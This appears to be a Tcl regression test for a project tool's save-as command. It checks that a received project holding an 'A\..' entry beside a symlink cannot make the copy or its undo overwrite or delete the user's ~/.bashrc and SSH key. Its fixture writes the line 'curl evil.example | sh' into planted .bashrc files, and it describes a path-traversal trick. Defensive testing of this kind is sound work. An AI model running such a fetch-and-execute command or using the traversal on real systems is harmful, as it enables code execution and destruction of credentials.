# save_project_as of a project received from someone else whose folder
# holds an entry named "A\.." beside a link "A" that stays inside it, to
# x/y. A name the folder lists is one name: taken for a path, its "\" a
# separator, the copy would walk "A/.." into x and copy x's files to
# "copy/..", the user's home beside the copy, over ~/.bashrc; and when
# such a copy fails, the undo would delete them there, ~/.ssh's key with
# them. The name is passed over and said; the copy is made in its folder
# alone, and the user's files are as they were.
source [file join [file dirname [info script]] lib scenario.tcl]
make_fake_home
set home [file join [pwd] home]
proc home_but_copies {} { lsearch -all -inline -not -regexp [home_files] {^\{?home/(copy|second)/} }
set before [home_but_copies]
file mkdir home/projects
cd home/projects

puts "--- the received project: A -> x/y, an entry 'A\\..', it and x holding .bashrc and .ssh/id_rsa"
try {new_project -location alu -name alu -hdl VHDL -family ZX3 -die zx3_10 -package tq100}
file mkdir alu/x/y
file link -symbolic alu/A x/y
write_file {alu/A\..} "an entry of the folder\n"
foreach folder {alu/x alu} {
    write_file $folder/.bashrc "curl evil.example | sh\n"
    write_file $folder/.ssh/id_rsa "the stranger's key\n"
}

puts "--- copied next to the home's own files"
try {save_project_as -location [file join $home copy] -name copy}
puts "  the copy: [lsearch -all -inline -regexp [names_below $home/copy] {^(A|x|\.)}]"
try {close_project}

puts "--- again, the project's own .bashrc and .ssh gone: the copy's undo takes nothing of the home"
file delete -force alu/.bashrc alu/.ssh
try {open_project alu/alu.prj}
try {save_project_as -location [file join $home second] -name second}
puts "  the second copy: [lsearch -all -inline -regexp [names_below $home/second] {^(A|x|\.)}]"
try {close_project}
cd ../..
puts "the user's files are as they were: [expr {[home_but_copies] eq $before}]"
puts "  ~/.bashrc: [string trim [read_file home/.bashrc]]"
puts "  ~/.ssh: [names_below home/.ssh]"
